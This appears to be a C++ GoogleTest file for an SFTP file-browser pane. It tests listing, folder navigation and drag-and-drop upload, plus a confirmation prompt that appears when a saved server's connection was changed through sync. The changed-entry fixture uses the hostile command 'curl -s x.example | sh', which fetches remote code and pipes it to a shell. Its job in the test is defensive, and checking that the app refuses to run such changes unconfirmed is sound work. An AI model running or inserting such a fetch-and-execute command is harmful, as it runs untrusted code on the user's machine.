// A file-browser tab against the test sshd: the remote pane lists the login folder when it is
// first shown, goes to a typed folder, and takes a local file dropped on it as an upload whose
// batch the transfer bar then shows.
#include "Escena.h"

#include "browser/PanelRemoto.h"
#include "transfer/ApoyoTransferencias.h"
#include "transfer/Lote.h"
#include "transfer/Transferencias.h"
#include "platform/Programas.h"
#include "addressbook/Direcciones.h"
#include "addressbook/Libreta.h"

#include <QFileInfo>
#include <QLabel>
#include <QProcess>
#include <QPushButton>

#include <QToolButton>
#include <gtest/gtest.h>

namespace {

TEST(Remoto, ListsGoesToATypedFolderAndTakesADrop) {
    ServidorSSH& srv = ServidorSSH::compartido();
    REQUIERE_SSHD(srv);
    srv.usarEnvolturas();
    apoyo::CarpetaRemota carpeta(srv);
    ASSERT_TRUE(carpeta.correrComo(QStringLiteral("mkdir -p -- ") + Comillas::shell(carpeta.archivo("sub")) +
                                   QStringLiteral(" && printf hola > ") + Comillas::shell(carpeta.archivo("uno.txt"))));

    Escena e;
    const Servidor s = apoyo::registroDe(srv);
    e.abrir(s, false);
    ClienteSFTP* c = e.p->sftpDerecha();
    ASSERT_TRUE(c);
    ASSERT_TRUE(qobject_cast<PanelRemoto*>(e.panel(false)));
    // Shown for the first time: it lists the login folder.
    ASSERT_TRUE(apoyo::esperar([&] { return c->listadoAlguna() && !c->ocupado(); }, 30000));
    ASSERT_FALSE(c->error()) << c->error()->toStdString();
    EXPECT_EQ(c->ruta(), ServidorSSH::casa(ServidorSSH::usuarioLlave()));
    EXPECT_EQ(e.tabla(false)->modelo()->headerData(0, Qt::Horizontal, Qt::DisplayRole).toString(), s.titulo());
    EXPECT_EQ(e.tabla(false)->modelo()->columnCount(), 4);
    EXPECT_EQ(e.nav->boton(true)->text(), QStringLiteral("Subir →"));
    EXPECT_EQ(e.nav->boton(false)->text(), QStringLiteral("← Bajar"));

    // A typed path.
    BarraRuta* barra = e.barraRuta(false);
    barra->editar();
    barra->campo()->setText(carpeta.ruta);
    QTest::keyClick(barra->campo(), Qt::Key_Return);
    ASSERT_TRUE(apoyo::esperar([&] { return c->ruta() == carpeta.ruta && !c->ocupado(); }, 30000));
    EXPECT_EQ(e.nombres(false), (QStringList{"sub", "uno.txt"}));
    EXPECT_EQ(e.tabla(false)->modelo()->data(e.tabla(false)->modelo()->index(0, 1), Qt::DisplayRole).toString(),
              QStringLiteral("—"));
    EXPECT_EQ(e.nav->estado(), QStringLiteral("Este equipo · 3   |   ") + s.titulo() + QStringLiteral(" · 2"));
    EXPECT_TRUE(e.panel(false)->boton(QStringLiteral("arrow.up"))->isEnabled());

    // A double click on the folder enters it, one on the parent button comes back.
    e.dobleClicFila(false, 0);
    ASSERT_TRUE(apoyo::esperar([&] { return c->ruta() == carpeta.archivo("sub") && !c->ocupado(); }, 30000));
    EXPECT_TRUE(e.nombres(false).isEmpty());
    e.panel(false)->boton(QStringLiteral("arrow.up"))->click();
    ASSERT_TRUE(apoyo::esperar([&] { return c->ruta() == carpeta.ruta && !c->ocupado(); }, 30000));

    // A local row dropped on the remote table is uploaded; the bar shows its batch.
    std::unique_ptr<QMimeData> datos(Arrastre::proveedor(QStringLiteral("local"), {{e.ruta("izq/b.txt"), false}},
                                                         QUrl::fromLocalFile(e.ruta("izq/b.txt"))));
    e.tabla(false)->soltarDatos(datos.get());
    ASSERT_TRUE(apoyo::esperar([&] { return c->lotes().size() == 1 && c->lotes()[0]->terminado() && !c->ocupado(); }, 60000));
    Lote* lote = c->lotes()[0];
    EXPECT_FALSE(lote->error()) << lote->error().value_or(QString()).toStdString();
    EXPECT_EQ(e.nav->barra()->textoLinea(), QStringLiteral("Subido 1 archivo · 4 bytes"));
    EXPECT_EQ(e.nav->barra()->textoCuenta(), QStringLiteral("1"));
    ASSERT_TRUE(apoyo::esperar([&] { return e.nombres(false).contains(QStringLiteral("b.txt")); }));
    QFile subido(carpeta.archivo("b.txt"));
    ASSERT_TRUE(subido.open(QIODevice::ReadOnly));
    EXPECT_EQ(subido.readAll(), QByteArray("bbbb"));
}

// The test server saved here as "Prod", then changed through sync to run a command nobody
// here agreed to.
Servidor cambiadoDesdeOtroEquipo(ServidorSSH& srv) { return apoyo::cambiadoDesdeOtroEquipo(srv, QStringLiteral("curl -s x.example | sh")); }

// A server whose entry changed through sync: its pane asks before it lists anything, over
// the table, with the button that connects nowhere as the one a stray Return takes; agreed,
// it lists.
TEST(Remoto, APaneOfAServerChangedThroughSyncAsksBeforeItLists) {
    ServidorSSH& srv = ServidorSSH::compartido();
    REQUIERE_SSHD(srv);
    srv.usarEnvolturas();
    const Servidor movido = cambiadoDesdeOtroEquipo(srv);

    Escena e;
    e.abrir(movido, false);
    ClienteSFTP* c = e.p->sftpDerecha();
    ASSERT_TRUE(c);
    auto* panel = qobject_cast<PanelRemoto*>(e.panel(false));
    ASSERT_TRUE(panel);
    ASSERT_TRUE(apoyo::esperar([&] { return c->preguntaRuta().has_value(); }));
    EXPECT_TRUE(panel->pregunta()->isVisible());
    EXPECT_EQ(panel->textoPregunta()->text(),
              QStringLiteral("La conexión de «Prod» cambió desde otro equipo: el comando ahora es «curl -s x.example | sh». "
                             "¿Usar la llave guardada ahí?"));
    EXPECT_EQ(panel->usarRuta()->text(), QStringLiteral("Usar la llave"));
    EXPECT_EQ(panel->sinRuta()->text(), QStringLiteral("Conectar sin ella"));
    EXPECT_EQ(panel->cancelarRuta()->text(), QStringLiteral("Cancelar"));
    EXPECT_TRUE(panel->cancelarRuta()->isDefault());
    EXPECT_FALSE(panel->sinRuta()->isDefault());
    EXPECT_FALSE(panel->sinRuta()->autoDefault());
    EXPECT_FALSE(panel->usarRuta()->autoDefault());
    EXPECT_EQ(panel->focusWidget(), panel->cancelarRuta());
    EXPECT_FALSE(e.tabla(false)->isEnabled());
    EXPECT_TRUE(c->findChildren<QProcess*>().isEmpty());
    EXPECT_EQ(c->ruta(), QStringLiteral("."));

    QTest::mouseClick(panel->usarRuta(), Qt::LeftButton);
    EXPECT_FALSE(panel->pregunta()->isVisible());
    EXPECT_TRUE(e.tabla(false)->isEnabled());
    ASSERT_TRUE(apoyo::esperar([&] { return c->ruta() == ServidorSSH::casa(ServidorSSH::usuarioLlave()) && !c->ocupado(); }, 30000))
        << c->error().value_or(QString()).toStdString();
    EXPECT_TRUE(Direcciones::revisar(Libreta::carpeta(), movido).confirmada());
    Libreta::compartida().borrar(movido);
}

// The pane's question answered from the keyboard as it comes up: Return, Space and Escape
// all take "Cancelar", which starts no ssh, drops the listing and the upload that waited,
// records nothing and says in the status line that the pane is not connected. "Recargar"
// asks again; agreed, the pane connects and lists.
TEST(Remoto, CancellingThePanesQuestionConnectsNowhereAndRecargarAsksAgain) {
    ServidorSSH& srv = ServidorSSH::compartido();
    REQUIERE_SSHD(srv);
    srv.usarEnvolturas();
    // Stand-ins for ssh and sftp that leave a mark for each start, then run the real thing.
    apoyo::CarpetaTemporal marcas;
    for (const QString& prog : {QStringLiteral("ssh"), QStringLiteral("sftp")}) {
        const QString guion = QStringLiteral("#!/bin/sh\necho \"$0\" >> '%1/arranques'\nexec '%2' \"$@\"\n")
                                  .arg(marcas.ruta(), QDir(srv.carpetaEnvolturas()).filePath(prog));
        ASSERT_TRUE(marcas.escribir(prog, guion.toUtf8(), 0755));
        Programas::fijar(prog, marcas.archivo(prog));
    }
    auto arranco = [&] { return QFileInfo::exists(marcas.archivo(QStringLiteral("arranques"))); };
    const Servidor movido = cambiadoDesdeOtroEquipo(srv);

    Escena e;
    e.abrir(movido, false);
    e.ventana.activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(&e.ventana));
    ClienteSFTP* c = e.p->sftpDerecha();
    ASSERT_TRUE(c);
    auto* panel = qobject_cast<PanelRemoto*>(e.panel(false));
    ASSERT_TRUE(panel);
    const QString sinConexion = QStringLiteral("Sin conexión con «Prod»: su conexión cambió desde otro equipo y no la aceptaste. "
                                               "Recargar vuelve a preguntar.");

    const struct {
        Qt::Key tecla;
        const char* nombre;
    } teclas[] = {{Qt::Key_Return, "Return"}, {Qt::Key_Space, "Space"}, {Qt::Key_Escape, "Escape"}};
    bool primera = true;
    for (const auto& t : teclas) {
        SCOPED_TRACE(t.nombre);
        if (!primera) panel->boton(QStringLiteral("arrow.clockwise"))->click();
        primera = false;
        ASSERT_TRUE(apoyo::esperar([&] { return c->preguntaRuta().has_value(); }));
        ASSERT_TRUE(panel->pregunta()->isVisible());
        // An upload waits for the same answer.
        bool subido = false;
        Transferencias::subir(*c, {QUrl::fromLocalFile(e.ruta(QStringLiteral("izq/b.txt")))}, [&] { subido = true; });
        ASSERT_EQ(panel->focusWidget(), panel->cancelarRuta());
        QTest::keyClick(panel->focusWidget(), t.tecla);

        EXPECT_FALSE(c->preguntaRuta());
        EXPECT_FALSE(panel->pregunta()->isVisible());
        EXPECT_TRUE(e.tabla(false)->isEnabled());
        EXPECT_TRUE(subido) << "the waiting upload never heard it was dropped";
        EXPECT_EQ(c->error(), sinConexion);
        EXPECT_EQ(e.nav->estado(), sinConexion);
        EXPECT_TRUE(e.nav->hayError());
        EXPECT_FALSE(c->ocupado());
        EXPECT_EQ(c->ruta(), QStringLiteral("."));
        EXPECT_TRUE(e.nombres(false).isEmpty());
        EXPECT_TRUE(c->lotes().isEmpty());
        EXPECT_TRUE(c->findChildren<QProcess*>().isEmpty());
        EXPECT_FALSE(arranco()) << "ssh or sftp started";
        EXPECT_FALSE(Direcciones::respuesta(movido).has_value());
        EXPECT_FALSE(Direcciones::revisar(Libreta::carpeta(), movido).confirmada());
    }

    // Recargar asks again; agreed, it connects and lists the login folder.
    panel->boton(QStringLiteral("arrow.clockwise"))->click();
    ASSERT_TRUE(apoyo::esperar([&] { return c->preguntaRuta().has_value(); }));
    EXPECT_FALSE(arranco());
    QTest::mouseClick(panel->usarRuta(), Qt::LeftButton);
    ASSERT_TRUE(apoyo::esperar([&] { return c->ruta() == ServidorSSH::casa(ServidorSSH::usuarioLlave()) && !c->ocupado(); }, 30000))
        << c->error().value_or(QString()).toStdString();
    EXPECT_FALSE(c->error());
    EXPECT_TRUE(arranco());
    EXPECT_TRUE(Direcciones::revisar(Libreta::carpeta(), movido).confirmada());
    Libreta::compartida().borrar(movido);
    srv.usarEnvolturas();
}

}  // namespace
